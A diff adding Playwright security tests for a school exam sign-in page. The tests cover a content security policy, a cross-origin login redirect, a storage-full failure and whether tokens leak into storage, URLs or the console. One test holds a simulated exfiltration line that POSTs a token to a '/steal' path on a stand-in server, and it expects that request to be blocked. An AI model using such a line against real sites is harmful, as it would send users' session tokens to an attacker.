@@ -1,0 +1,127 @@
+// Faults found by probing the app in the browser, each with the answer it must get: a redirect of the
+// sign-in, a page script reaching another origin, a device too full to keep the sign-in, and what is
+// stored in the clear.
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { Page } from '@playwright/test';
+import { expect, test } from './fixtures/service';
+
+const school = 'Hillcrest Secondary School';
+
+/** A server on another loopback origin that counts what reaches it. */
+async function elsewhere(): Promise<{ origin: string; hits: string[]; close: () => Promise<void> }> {
+  const hits: string[] = [];
+  const server: Server = createServer((request, response) => {
+    hits.push(`${request.method} ${request.url}`);
+    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('{}');
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const { port } = server.address() as AddressInfo;
+  return {
+    origin: `http://127.0.0.1:${port}`,
+    hits,
+    close: () => new Promise((resolve) => server.close(() => resolve())),
+  };
+}
+
+async function signIn(page: Page): Promise<void> {
+  await page.goto('/');
+  await page.getByText(school).click();
+  await page.getByPlaceholder('Enter your exam number').fill('HS21001');
+  await page.getByPlaceholder('\u2022'.repeat(8)).fill('Sunrise-2025');
+  await page.getByRole('button', { name: 'Login' }).click();
+}
+
+test('the page carries its own policy, which keeps page scripts from reaching another origin', async ({
+  page,
+}) => {
+  const other = await elsewhere();
+  try {
+    await page.goto('/');
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain("connect-src 'self'");
+    expect(policy).toContain("script-src 'self'");
+    const reached = await page.evaluate(
+      (target) =>
+        fetch(`${target}/steal`, { method: 'POST', body: 'token' }).then(
+          () => 'reached',
+          () => 'blocked',
+        ),
+      other.origin,
+    );
+    expect(reached).toBe('blocked');
+    expect(other.hits).toEqual([]);
+  } finally {
+    await other.close();
+  }
+});
+
+test('a sign-in answered with a redirect to another origin goes nowhere and reads as no connection', async ({
+  page,
+}) => {
+  const other = await elsewhere();
+  try {
+    await page.route('**/api/v1/auth/login', (route) =>
+      route.fulfill({ status: 307, headers: { location: `${other.origin}/api/v1/auth/login` } }),
+    );
+    await signIn(page);
+    await expect(
+      page
+        .getByRole('alert')
+        .filter({ hasText: 'No internet connection. Check your connection and try again.' }),
+    ).toBeVisible();
+    expect(other.hits).toEqual([]);
+    await expect(page.getByPlaceholder('Enter your exam number')).toHaveValue('HS21001');
+  } finally {
+    await other.close();
+  }
+});
+
+test('a device too full to keep the sign-in shows the sign-in sentence and keeps no half a session', async ({
+  page,
+}) => {
+  await page.addInitScript(() => {
+    const setItem = Storage.prototype.setItem;
+    Storage.prototype.setItem = function (key: string, value: string) {
+      if (key.endsWith('student_json'))
+        throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
+      setItem.call(this, key, value);
+    };
+  });
+  await signIn(page);
+  const banner = page.getByRole('alert');
+  await expect(banner).toHaveText('Could not complete sign-in. Please try again or contact support.');
+  await expect(page.getByRole('button', { name: 'Login' })).toBeEnabled();
+  await page.screenshot({
+    path: 'artifacts/screenshots/login-storage-full-light.png',
+    animations: 'disabled',
+  });
+  const kept = await page.evaluate(() =>
+    Object.keys(localStorage).filter((key) => /auth_token|student_json/.test(key)),
+  );
+  expect(kept).toEqual([]);
+
+  await page.reload();
+  await expect(page.getByText('Student Login')).toBeVisible();
+});
+
+test('a sign-in leaves neither the token nor the student in the clear, and puts the token in no address or console line', async ({
+  page,
+}) => {
+  const addresses: string[] = [];
+  const consoleLines: string[] = [];
+  page.on('request', (request) => addresses.push(request.url()));
+  page.on('console', (message) => consoleLines.push(message.text()));
+  const answer = page.waitForResponse('**/api/v1/auth/login');
+  await signIn(page);
+  const { data } = (await (await answer).json()) as { data: { token: string } };
+  await expect(page.getByText('Amina Okafor')).toBeVisible();
+  const stored = await page.evaluate(() => Object.entries(localStorage));
+  const storedText = JSON.stringify(stored);
+  expect(storedText).not.toContain(data.token);
+  expect(storedText).not.toContain('Amina');
+  expect(storedText).not.toContain('HS21001');
+  expect(stored.find(([key]) => key.endsWith('student_json'))?.[1]).toMatch(/^v1:/);
+  expect(addresses.filter((address) => address.includes(data.token))).toEqual([]);
+  expect(consoleLines.filter((line) => line.includes(data.token))).toEqual([]);
+});
